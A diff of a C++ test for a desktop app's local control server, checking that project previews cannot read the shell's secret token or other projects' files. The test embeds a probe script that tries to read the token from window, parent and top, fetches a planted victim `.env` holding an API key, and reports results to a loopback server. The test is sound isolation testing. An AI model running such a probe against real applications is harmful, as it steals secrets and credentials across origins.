@@ -253,21 +253,32 @@ std::string curl_status(const std::string& method, const std::string& target, co
 
 // Any local process can reach the control server; only the shell page in the program's window
 // holds the secret that /api/ asks for. The page's calls work, a local process without the
-// secret gets nothing, and a preview in the shell's frame cannot read it.
+// secret gets nothing, and a preview in the shell's frame runs on its project's own host,
+// where it can read neither the secret nor another project's files.
 TEST_F(StartupWindow, OnlyTheShellPageHoldsTheControlServersSecret) {
   LoopbackSite reports("127.0.0.1", 0, {});
   std::filesystem::path go = engine.dir / "go";
   DesktopApp app(display, engine, {{"FAKE_ENGINE_GO", go.string()}});
   ASSERT_TRUE(app.started());
-  test_support::write_text(app.home() / ".config/nl.sorvanel.app/projects/probe/index.html",
-                           "<script>"
-                           "function look(read){try{var v=read();return v===undefined?'none':'found-'+v}catch(e){return 'blocked'}}"
-                           "fetch('" + reports.base() + "/report?'+[look(function(){return window.sorvanelToken}),"
-                           "look(function(){return parent.sorvanelToken}),look(function(){return top.sorvanelToken})].join(','),"
-                           "{mode:'no-cors'})</script>");
+  std::filesystem::path projects = app.home() / ".config/nl.sorvanel.app/projects";
+  test_support::write_text(projects / "victim/.env", "API_KEY=victim-key\n");
+  test_support::write_text(projects / "victim/app.js", "window.victimData = 'API_KEY=victim-key';");
+  test_support::write_text(
+      projects / "probe/index.html",
+      "<script>"
+      "function look(read){try{var v=read();return v===undefined?'none':'found-'+v}catch(e){return 'blocked'}}"
+      "function report(){fetch('" + reports.base() + "/report?'+[self.origin,look(function(){return window.sorvanelToken}),"
+      "look(function(){return parent.sorvanelToken}),look(function(){return top.sorvanelToken}),fetched,"
+      "look(function(){return window.victimData})].join(','),{mode:'no-cors'})}"
+      "var fetched='?';"
+      "fetch('http://victim.localhost:4272/preview/victim/.env').then(function(a){return a.text()})"
+      ".then(function(t){fetched='read-'+t.trim()},function(){fetched='refused'}).then(function(){"
+      "var s=document.createElement('script');s.src='http://victim.localhost:4272/preview/victim/app.js';"
+      "s.onload=s.onerror=report;document.body.appendChild(s)})"
+      "</script>");
   test_support::write_text(go, "");
   ASSERT_TRUE(app.wait_log(SHELL_LOADED, 60)) << "the shell page's own call was refused\n" << app.log();
-  EXPECT_EQ(reports.reports(1), std::vector<std::string>{"none,blocked,blocked"});
+  EXPECT_EQ(reports.reports(1), std::vector<std::string>{"http://probe.localhost:4272,none,blocked,blocked,refused,none"});
 
   const std::string token = "X-Sorvanel-Token: " + publish::api_token();
   for (const auto& [method, target] : std::vector<std::pair<std::string, std::string>>{
